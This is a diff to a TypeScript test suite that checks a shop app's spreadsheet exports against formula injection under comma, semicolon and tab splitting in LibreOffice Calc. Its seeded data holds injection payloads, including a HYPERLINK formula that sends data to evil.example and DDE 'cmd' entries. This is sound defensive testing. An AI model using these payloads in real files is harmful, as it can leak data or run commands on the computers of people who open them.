@@ -18,7 +18,18 @@ const ATTACKS = {
   plus: "+cmd|' /C calc'!A0",
   minus: "-2+3+cmd|' /C calc'!A0",
   tab: "\t=1+1",
+  // Where a spreadsheet that splits on ";" or tab starts a cell of its own.
+  semicolon: 'आटा;=HYPERLINK("http://evil.example/?leak=";"देखो");किलो',
+  innerTab: "चीनी\t=1+1\tकिलो",
+  lineBreak: "पहली पंक्ति\r\n=1+1;दूसरी",
 };
+
+/**
+ * LibreOffice Calc's CSV filter, by the separators it splits on: the file's comma; ";" or tab alone, as in
+ * locales whose list separator they are; and all three at once, as its import dialog offers.
+ */
+const READINGS = { comma: "44", semicolon: "59", tab: "9", all: "44/59/9" } as const;
+type Reading = keyof typeof READINGS;
 
 function decode(xml: string): string {
   return xml
@@ -38,9 +49,9 @@ function attribute(attributes: string, name: string): string | null {
   return match ? decode(match[1]) : null;
 }
 
-/** The rows of a flat OpenDocument spreadsheet, each row's cells by the header row's names. */
-function readSheet(fods: string): Record<string, Cell>[] {
-  const rows = [...fods.matchAll(/<table:table-row[^>]*>([\s\S]*?)<\/table:table-row>/g)].map(([, row]) =>
+/** The rows of a flat OpenDocument spreadsheet, each a list of its cells. */
+function readRows(fods: string): Cell[][] {
+  return [...fods.matchAll(/<table:table-row[^>]*>([\s\S]*?)<\/table:table-row>/g)].map(([, row]) =>
     [...row.matchAll(/<table:table-cell([^>]*?)(?:\/>|>([\s\S]*?)<\/table:table-cell>)/g)].flatMap(
       ([, attributes, content = ""]) => {
         const cell: Cell = {
@@ -56,10 +67,14 @@ function readSheet(fods: string): Record<string, Cell>[] {
       },
     ),
   );
-  const [header, ...body] = rows;
+}
+
+/** The rows below the header row, each row's cells by the header row's names. */
+function byHeader([header, ...body]: Cell[][]): Record<string, Cell>[] {
   return body.map((cells) => Object.fromEntries(header.map((name, index) => [name.text, cells[index]])));
 }
 
+const readings = {} as Record<Reading, Record<ExportType, Cell[][]>>;
 const sheets = {} as Record<ExportType, Record<string, Cell>[]>;
 const seeded = { createdAt: "" };
 let folder = "";
@@ -71,9 +86,9 @@ beforeAll(async () => {
     userId: owner.userId,
     name: ATTACKS.link,
     hindiName: ATTACKS.at,
-    category: "Grocery",
+    category: ATTACKS.semicolon,
     brand: ATTACKS.plus,
-    unit: "kg",
+    unit: ATTACKS.innerTab,
     mrp: 40.5,
     stock: -2,
     barcode: "8901234567890",
@@ -90,36 +105,57 @@ beforeAll(async () => {
         address: ATTACKS.tab,
         udhar: 1250.75,
       },
-      { userId: owner.userId, name: "सीता", phone: "+91 98765 43210", udhar: -3.5 },
+      {
+        userId: owner.userId,
+        name: "सीता",
+        phone: "+91 98765 43210",
+        address: ATTACKS.lineBreak,
+        udhar: -3.5,
+      },
       { userId: owner.userId, name: "गीता", phone: "9876543210" },
     ])
     .returning();
   seeded.createdAt = customer.createdAt!;
   const [bill] = await db
     .insert(bills)
-    .values({
-      userId: owner.userId,
-      billNo: "BILL-1766000000000",
-      customerName: ATTACKS.link,
-      customerPhone: "-98765 43210",
-      subtotal: 100.5,
-      discount: 0,
-      total: 100.5,
-      paid: 50.25,
-      paymentMode: "cash",
-    })
+    .values([
+      {
+        userId: owner.userId,
+        billNo: "BILL-1766000000000",
+        customerName: ATTACKS.link,
+        customerPhone: "-98765 43210",
+        subtotal: 100.5,
+        discount: 0,
+        total: 100.5,
+        paid: 50.25,
+        paymentMode: "cash",
+      },
+      {
+        userId: owner.userId,
+        billNo: "BILL-1766000000001",
+        customerName: ATTACKS.semicolon,
+        customerPhone: ATTACKS.innerTab,
+        subtotal: 10,
+        total: 10,
+        paid: 10,
+        paymentMode: "upi",
+      },
+    ])
     .returning();
   await db
     .insert(billItems)
     .values({ billId: bill.id, itemName: ATTACKS.at, qty: 1.5, mrp: 67, amount: 100.5, gst: 5 });
-  await db.insert(udharLedger).values({
-    userId: owner.userId,
-    customerId: customer.id,
-    billId: bill.id,
-    type: "debit",
-    amount: 50.25,
-    note: ATTACKS.link,
-  });
+  await db.insert(udharLedger).values([
+    {
+      userId: owner.userId,
+      customerId: customer.id,
+      billId: bill.id,
+      type: "debit",
+      amount: 50.25,
+      note: ATTACKS.link,
+    },
+    { userId: owner.userId, customerId: customer.id, type: "credit", amount: 5, note: ATTACKS.lineBreak },
+  ]);
 
   folder = mkdtempSync(join(tmpdir(), "shop-export-"));
   const files = await Promise.all(
@@ -131,29 +167,34 @@ beforeAll(async () => {
       return file;
     }),
   );
-  // One run of the spreadsheet program for all five files, with a profile of its own.
-  const converted = spawnSync(
-    "soffice",
-    [
-      `-env:UserInstallation=${pathToFileURL(join(folder, "profile")).href}`,
-      "--headless",
-      "--infilter=CSV:44,34,76,1",
-      "--convert-to",
-      "fods",
-      "--outdir",
-      folder,
-      ...files,
-    ],
-    { encoding: "utf8", timeout: 90_000 },
-  );
-  if (converted.error || converted.status !== 0) {
-    throw new Error(
-      `LibreOffice Calc could not convert the exports (apt-get install -y libreoffice-calc-nogui): ${converted.error ?? converted.stderr}`,
+  // One run of the spreadsheet program per reading, for all five files, with a profile of its own.
+  for (const [reading, separators] of Object.entries(READINGS) as [Reading, string][]) {
+    const outdir = join(folder, reading);
+    const converted = spawnSync(
+      "soffice",
+      [
+        `-env:UserInstallation=${pathToFileURL(join(folder, "profile")).href}`,
+        "--headless",
+        `--infilter=CSV:${separators},34,76,1`,
+        "--convert-to",
+        "fods",
+        "--outdir",
+        outdir,
+        ...files,
+      ],
+      { encoding: "utf8", timeout: 90_000 },
     );
+    if (converted.error || converted.status !== 0) {
+      throw new Error(
+        `LibreOffice Calc could not convert the exports (apt-get install -y libreoffice-calc-nogui): ${converted.error ?? converted.stderr}`,
+      );
+    }
+    readings[reading] = Object.fromEntries(
+      EXPORT_TYPES.map((type) => [type, readRows(readFileSync(join(outdir, `${type}.fods`), "utf8"))]),
+    ) as Record<ExportType, Cell[][]>;
   }
-  for (const type of EXPORT_TYPES)
-    sheets[type] = readSheet(readFileSync(join(folder, `${type}.fods`), "utf8"));
-}, 120_000);
+  for (const type of EXPORT_TYPES) sheets[type] = byHeader(readings.comma[type]);
+}, 240_000);
 
 afterAll(() => {
   if (folder) rmSync(folder, { recursive: true, force: true });
@@ -163,10 +204,29 @@ afterAll(() => {
 const shown = (text: string) => `'${text}`;
 
 describe("the exports opened in a spreadsheet program", () => {
-  it.each(EXPORT_TYPES)("%s: no cell is a formula", (type) => {
-    const cells = sheets[type].flatMap((row) => Object.values(row));
+  it.each(
+    (Object.keys(READINGS) as Reading[]).flatMap((reading) => EXPORT_TYPES.map((type) => [type, reading])),
+  )("%s, split on the %s separator: no cell is a formula", (type, reading) => {
+    const cells = readings[reading as Reading][type as ExportType].flat();
     expect(cells.length).toBeGreaterThan(0);
     expect(cells.filter((cell) => cell.formula !== null)).toEqual([]);
+  });
+
+  it.each(EXPORT_TYPES)(
+    "%s: split on commas, semicolons and tabs at once, reads one cell per value",
+    (type) => {
+      expect(readings.all[type]).toEqual(readings.comma[type]);
+    },
+  );
+
+  it("shows a text that holds a separator as stored, with an apostrophe before each piece that would run", () => {
+    const semicolon = `आटा;'=HYPERLINK("http://evil.example/?leak=";"देखो");किलो`;
+    const innerTab = "चीनी\t'=1+1\tकिलो";
+    const [item] = sheets.items;
+    expect([item["कैटेगरी"].text, item.Unit.text]).toEqual([semicolon, innerTab]);
+    expect([sheets.bills[1]["ग्राहक"].text, sheets.bills[1].Phone.text]).toEqual([semicolon, innerTab]);
+    expect(sheets.customers[1]["पता"].text).toBe("पहली पंक्ति\n'=1+1;दूसरी");
+    expect(sheets.udhar[1]["नोट"].text).toBe("पहली पंक्ति\n'=1+1;दूसरी");
   });
 
   it("reads the customers' phones, balances and dates as before", () => {
@@ -187,7 +247,7 @@ describe("the exports opened in a spreadsheet program", () => {
       { type: "string", text: "सीता" },
       { type: "string", text: "गीता" },
     ]);
-    expect(rows[0]["पता"]).toMatchObject({ type: "string", text: shown(ATTACKS.tab) });
+    expect(rows[0]["पता"]).toMatchObject({ type: "string", text: "'\t'=1+1" });
   });
 
   it("reads the items' prices, stock and dates as before", () => {
